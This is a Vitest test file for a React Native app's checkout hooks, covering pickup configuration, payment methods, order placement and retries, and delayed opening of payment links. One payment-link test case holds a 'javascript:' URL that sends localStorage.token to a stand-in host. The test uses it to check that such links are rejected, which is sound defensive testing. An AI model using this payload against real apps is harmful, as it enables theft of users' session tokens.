import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { act, renderHook } from '@testing-library/react';
import { Linking } from 'react-native';
import { paymentPage } from '../../../platform/paymentPage';
import { Config } from '../../../config';
import { images } from '../../../theme';
import { cart, paymentMethod, setting } from '../../../state';
import { aCart } from '../../../../test/harness/fixtures';
import { type Answer, renderRecorded } from '../../../../test/harness/clients';
import { storeWithCart } from '../../../../test/harness/stores';
import { readMarketingRecord, resetMarketingRecord } from '../../../platform/marketing';
import { useStorePickupConfig } from './useStorePickupConfig';
import { useGetDeliveryTime } from './useGetDeliveryTime';
import { useGetPaymentMethods } from './useGetPaymentMethods';
import { useGetMaximumOrderTotal } from './useGetMaximumOrderTotal';
import { useGetTimeListPickup } from './useGetTimeListPickup';
import { usePlaceOrder } from './usePlaceOrder';
import { useRetryOrder } from './useRetryOrder';
import { useGetLinkPayment, walletStorePage } from './useGetLinkPayment';

const render = <T,>(
  useHook: () => T,
  answer: (field: string, vars: Record<string, unknown>) => Answer,
  store = storeWithCart(),
) => renderRecorded(useHook, answer, store);

afterEach(() => {
  vi.restoreAllMocks();
  vi.useRealTimers();
});

describe('checkout configuration', () => {
  it('holds the pickup days and slot length of the last reply, absent before it', async () => {
    const config = {
      pickup_date: [{ list: ['2027-01-01', '2027-01-02'] }],
      pickup_time_interval: 15,
      server_time: '2027-01-01T03:00:00.000Z',
    };
    const { hook, sent } = render(
      () => useStorePickupConfig(),
      () => ({ data: { storePickupConfig: config } }),
    );
    expect(hook.result.current[1]).toBeUndefined();
    await act(() => hook.result.current[0]());
    expect(hook.result.current[1]).toEqual(config);
    expect(sent[0]).toMatchObject({ variables: {}, headers: {} });
  });

  it('asks for the delivery time of the cart stored when fetch is called; a failure leaves it absent', async () => {
    const store = storeWithCart();
    const { hook, sent } = render(
      () => useGetDeliveryTime(),
      (_f, vars) => (vars.cart_id === 'cart-2' ? { data: { getDeliveryTime: 45 } } : new Error('down')),
      store,
    );
    await act(() => hook.result.current[0]());
    expect(hook.result.current[1]).toBeUndefined();
    store.dispatch(cart.updateCustomerCart(aCart({ id: 'cart-2' })));
    await act(() => hook.result.current[0]());
    expect(sent.map((s) => s.variables.cart_id)).toEqual(['cart-1', 'cart-2']);
    expect(hook.result.current[1]).toBe(45);
  });

  it.each([
    ['en', { Store: 'en' }],
    ['vi', { Store: 'default' }],
  ])(
    'payment methods with language %s: stored, and a reply without them empties the list',
    async (language, headers) => {
      const store = storeWithCart();
      store.dispatch(setting.changeLanguage(language as 'en' | 'vi'));
      let reply: Answer = {
        data: { cart: { available_payment_methods: [{ code: 'cashondelivery', title: 'Tiền mặt' }] } },
      };
      const { hook, sent } = render(
        () => useGetPaymentMethods(),
        () => reply,
        store,
      );
      await act(() => hook.result.current[0]());
      expect(sent[0].headers).toEqual(headers);
      expect(store.getState().cart.payment_methods).toEqual([{ code: 'cashondelivery', title: 'Tiền mặt' }]);
      reply = { data: { cart: { available_payment_methods: null } } };
      await act(() => hook.result.current[0]());
      expect(store.getState().cart.payment_methods).toEqual([]);
      // a transport failure changes nothing
      reply = new Error('down');
      store.dispatch(cart.updatePaymentMethods([{ code: 'momo' }]));
      await act(() => hook.result.current[0]());
      expect(store.getState().cart.payment_methods).toEqual([{ code: 'momo' }]);
    },
  );

  it('an asker that shares takes the methods just asked for the same cart and total; another total, or a failed ask, is asked anew', async () => {
    const store = storeWithCart();
    let reply: Answer = {
      data: { cart: { available_payment_methods: [{ code: 'cashondelivery', title: 'Tiền mặt' }] } },
    };
    const { hook, sent } = render(
      () => ({ popup: useGetPaymentMethods(), checkout: useGetPaymentMethods({ share: true }) }),
      () => reply,
      store,
    );
    await act(() => hook.result.current.popup[0]());
    await act(() => hook.result.current.checkout[0]());
    expect(sent).toHaveLength(1);
    expect(store.getState().cart.payment_methods).toEqual([{ code: 'cashondelivery', title: 'Tiền mặt' }]);

    // the shipping fee changed the total: the methods may have changed with it
    store.dispatch(cart.updateCustomerCart(aCart({ prices: { grand_total: { value: 74000, currency: 'VND' } } })));
    reply = { data: { cart: { available_payment_methods: [{ code: 'momo', title: 'Ví MoMo' }] } } };
    await act(() => hook.result.current.checkout[0]());
    expect(sent).toHaveLength(2);
    expect(store.getState().cart.payment_methods).toEqual([{ code: 'momo', title: 'Ví MoMo' }]);

    // a failed ask leaves nothing to take
    reply = new Error('down');
    await act(() => hook.result.current.popup[0]());
    reply = { data: { cart: { available_payment_methods: [{ code: 'atm', title: 'Thẻ ATM' }] } } };
    await act(() => hook.result.current.checkout[0]());
    expect(sent).toHaveLength(4);
    expect(store.getState().cart.payment_methods).toEqual([{ code: 'atm', title: 'Thẻ ATM' }]);
  });

  it('hands the cash ceiling on; a failed request calls nothing back', async () => {
    const onResult = vi.fn();
    const ok = render(
      () => useGetMaximumOrderTotal(onResult),
      () => ({ data: { getMaxiumOrderTotal: 2000000 } }),
    );
    await act(() => ok.hook.result.current[0]());
    expect(onResult).toHaveBeenCalledWith(2000000);
    onResult.mockClear();
    const failed = render(
      () => useGetMaximumOrderTotal(onResult),
      () => new Error('down'),
    );
    await act(() => failed.hook.result.current[0]());
    expect(onResult).not.toHaveBeenCalled();
  });

  it('the pickup time list is empty whatever it is given', () => {
    const { result, rerender } = renderHook((args: unknown[]) => useGetTimeListPickup(...args), {
      initialProps: [1, '09:00', '21:00'],
    });
    expect(result.current).toEqual([]);
    rerender(['x', 15, '2027-01-02']);
    expect(result.current).toEqual([]);
  });
});

describe('placing and retrying the order', () => {
  it('passes the placement result on, and a failure lowers the flag without calling back', async () => {
    const onPlaced = vi.fn();
    const placed = { reachedMaxPendingOrder: false, order: { order_number: '000000101AB' } };
    const ok = render(
      () => usePlaceOrder(onPlaced),
      () => ({ data: { placeOrder: placed } }),
      storeWithCart({ store_code: 'en' }),
    );
    await act(() => ok.hook.result.current[1]({ variables: { cart_id: 'cart-1' } }));
    expect(ok.sent[0]).toMatchObject({ variables: { cart_id: 'cart-1' }, headers: { Store: 'en' } });
    expect(onPlaced).toHaveBeenCalledWith(placed);
    onPlaced.mockClear();
    const failed = render(
      () => usePlaceOrder(onPlaced),
      () => new Error('down'),
    );
    failed.store.dispatch({ type: 'app/showLoading' });
    await act(() => failed.hook.result.current[1]({ variables: { cart_id: 'cart-1' } }));
    expect(onPlaced).not.toHaveBeenCalled();
    expect(failed.store.getState().app.loading).toBe(false);
  });

  it('a retry without an order number reaches onResult with an empty order', async () => {
    const onResult = vi.fn();
    const { hook, sent } = render(
      () => useRetryOrder(onResult),
      () => ({ data: { retryOrder: { order: null } } }),
    );
    await act(() => hook.result.current[1]({ variables: { cartId: 'cart-1' } }));
    expect(sent[0].variables).toEqual({ cartId: 'cart-1' });
    expect(onResult).toHaveBeenCalledWith({ order: null });
  });
});

describe('the payment link', () => {
  let opened: string[];
  let canOpen: boolean;
  beforeEach(() => {
    resetMarketingRecord();
    opened = [];
    canOpen = true;
    vi.spyOn(Linking, 'openURL').mockImplementation((url: string) => {
      opened.push(url);
      return Promise.resolve(true);
    });
    vi.spyOn(Linking, 'canOpenURL').mockImplementation(() => Promise.resolve(canOpen));
    vi.spyOn(paymentPage, 'open').mockImplementation((url: string) => {
      opened.push(url);
      return null;
    });
  });

  const events = () =>
    readMarketingRecord()
      .events.filter((e) => e.name === 'GET LINK PAYMENT')
      .map((e) => e.payload);

  async function request(method: string, status: number, redirectLink: string, { appInstalled = true } = {}) {
    vi.useFakeTimers({ toFake: ['setTimeout'] });
    canOpen = appInstalled;
    const store = storeWithCart({ store_code: 'en' });
    store.dispatch(paymentMethod.setPaymentMethhod({ title: 'x', method, icon: images.icons.ic_vnd }));
    const onOk = vi.fn(() => expect(opened).toEqual([]));
    const onFail = vi.fn();
    const { hook, sent } = render(
      () => useGetLinkPayment(onOk, onFail),
      () => ({ data: { requestPaymentURL: { status, redirectLink } } }),
      store,
    );
    await act(() => hook.result.current[0](method));
    return { onOk, onFail, sent, store };
  }

  it('status 1 with a link: onOk, the event at once, the link opened 600 ms later', async () => {
    const { onOk, onFail, sent } = await request('atm', 1, 'https://pay.example/p/1');
    expect(sent[0]).toMatchObject({ variables: { cartId: 'cart-1', method: 'atm' }, headers: { Store: 'en' } });
    expect(onOk).toHaveBeenCalledWith({ requestPaymentURL: { status: 1, redirectLink: 'https://pay.example/p/1' } });
    expect(onFail).not.toHaveBeenCalled();
    // the event goes out, without the link: the link opens the customer's payment session
    expect(events()).toEqual([{}]);
    await act(() => vi.advanceTimersByTimeAsync(599));
    expect(opened).toEqual([]);
    await act(() => vi.advanceTimersByTimeAsync(1));
    expect(opened).toEqual(['https://pay.example/p/1']);
    expect(Linking.canOpenURL).not.toHaveBeenCalled();
  });

  it.each([
    ['status 1 with an empty link', 1, ''],
    ['status 0 with a link', 0, 'https://pay.example/p/2'],
    ['status 1 with a script link', 1, 'javascript:fetch("//x.example/?t="+localStorage.token)'],
    ['status 1 with a plain-http page of another site', 1, 'http://pay.example/p/3'],
  ])('%s: onFail, the event with the link, nothing opened', async (_n, status, link) => {
    const { onOk, onFail } = await request('atm', status, link);
    expect(onFail).toHaveBeenCalledWith({ requestPaymentURL: { status, redirectLink: link } });
    expect(onOk).not.toHaveBeenCalled();
    expect(events()).toEqual([{}]);
    await act(() => vi.advanceTimersByTimeAsync(1000));
    expect(opened).toEqual([]);
  });

  it.each([
    ['momo_gold without the e-wallet app', 'momo_gold', false, walletStorePage()],
    ['momo with the e-wallet app', 'momo', true, 'https://pay.example/wallet'],
  ])('%s', async (_n, method, appInstalled, expected) => {
    const { store } = await request(method, 1, 'https://pay.example/wallet', { appInstalled });
    // the method chosen at the reply decides, not one picked while the timer runs
    store.dispatch(paymentMethod.setPaymentMethhod({ title: 'ATM', method: 'atm', icon: images.icons.ic_vnd }));
    await act(() => vi.advanceTimersByTimeAsync(600));
    expect(opened).toEqual([expected]);
  });

  it.each([
    ['ios', Config.EWALLET_STORE_URL_IOS],
    ['android', Config.EWALLET_STORE_URL_ANDROID],
  ])('the e-wallet store page on %s', (os, url) => {
    expect(walletStorePage(os)).toBe(url);
  });

  it('a request that fails without a reply calls nothing, tracks nothing, opens nothing', async () => {
    const onOk = vi.fn();
    const onFail = vi.fn();
    const { hook } = render(
      () => useGetLinkPayment(onOk, onFail),
      () => new Error('down'),
    );
    await act(() => hook.result.current[0]());
    expect([onOk.mock.calls.length, onFail.mock.calls.length, events().length, opened.length]).toEqual([0, 0, 0, 0]);
  });
});
